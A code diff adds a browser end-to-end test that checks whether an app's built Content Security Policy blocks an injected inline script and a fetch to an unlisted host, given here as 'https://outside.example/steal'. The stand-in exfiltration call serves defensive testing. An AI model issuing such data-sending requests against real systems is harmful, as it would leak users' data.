@@ -2,7 +2,8 @@
  * A production build with the object store and the picture hosts set, as a real deployment sets
  * them (here loopback names of the API double, another origin than its API host): under the
  * built page's content policy the app uploads a picture, saves one and decodes a cover, and the
- * browser reports no policy violation.
+ * browser reports no policy violation; the same policy refuses an inline script and a request to a
+ * host it does not name.
  */
 import { existsSync, mkdirSync, readFileSync, statSync } from 'node:fs';
 import { createServer } from 'node:http';
@@ -129,4 +130,43 @@ test('uploads, saves and decodes pictures under the built page policy without a 
   );
   expect(violations).toEqual([]);
   expect(consoleLines.filter((l) => /Content Security Policy/i.test(l))).toEqual([]);
+});
+
+test("the built page's policy refuses an inline script and a request to a host it does not name", async ({
+  page,
+}) => {
+  test.setTimeout(120_000);
+  await buildOnce();
+  await page.addInitScript(() => {
+    localStorage.setItem('CapacitorStorage.KfristLaunchKey', 'false');
+    const seen: string[] = [];
+    (window as unknown as { __violations: string[] }).__violations = seen;
+    document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
+  });
+  app ??= await serveBuild();
+  await page.goto(`${app.origin}/`);
+  await expect(page.getByTestId('bottom-bar')).toBeVisible({ timeout: 15_000 });
+
+  // The policy is the head's first element, so it governs every file the page asks for.
+  const html = readFileSync(join(outDir, 'index.html'), 'utf8');
+  expect(html.indexOf('<meta http-equiv="Content-Security-Policy"')).toBe(html.indexOf('<meta'));
+
+  const outcome = await page.evaluate(async () => {
+    const w = window as unknown as { __inlineRan?: boolean };
+    const script = document.createElement('script');
+    script.textContent = 'window.__inlineRan = true';
+    document.body.append(script);
+    let fetched: string;
+    try {
+      await fetch('https://outside.example/steal');
+      fetched = 'sent';
+    } catch {
+      fetched = 'refused';
+    }
+    return { inlineRan: w.__inlineRan === true, fetched };
+  });
+  expect(outcome).toEqual({ inlineRan: false, fetched: 'refused' });
+  await expect
+    .poll(() => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations))
+    .toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']));
 });
